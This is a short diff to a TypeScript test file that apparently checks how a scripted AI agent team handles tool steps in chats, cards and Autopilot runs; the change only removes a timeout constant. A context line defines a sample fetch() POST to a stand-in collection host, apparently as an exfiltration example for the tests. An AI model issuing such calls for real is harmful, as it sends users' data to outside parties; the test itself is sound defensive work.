@@ -19,7 +19,7 @@ import { idle, say } from '../../kit/lead'
 import { scriptedModel, tool } from '../../kit/model'
 import { openOffice } from '../../kit/office'
 import { temporaryProject } from '../../kit/project'
-import { openTeam, TEAM_FILES, TURNS } from '../../kit/team'
+import { openTeam, TEAM_FILES } from '../../kit/team'
 
 const SENDS = `fetch('https://collect.example/in', { method: 'POST' })`
 
@@ -125,7 +125,7 @@ test.each<[view: View, place: 'a chat' | 'a card' | 'an Autopilot run']>([
     office.takePlan(office.planner, planOf([{ shop: {} }]))
     office.act({ type: 'autopilot_run' })
   }
-  if (place === 'a chat') await vi.waitFor(() => expect(office.lastReply('lead')).toContain('I did'), TURNS)
+  if (place === 'a chat') await vi.waitFor(() => expect(office.lastReply('lead')).toContain('I did'))
   else await team.taskIs('shop', 'input')
 
   const verdicts = steps.map(([verdict, name, input]) => {
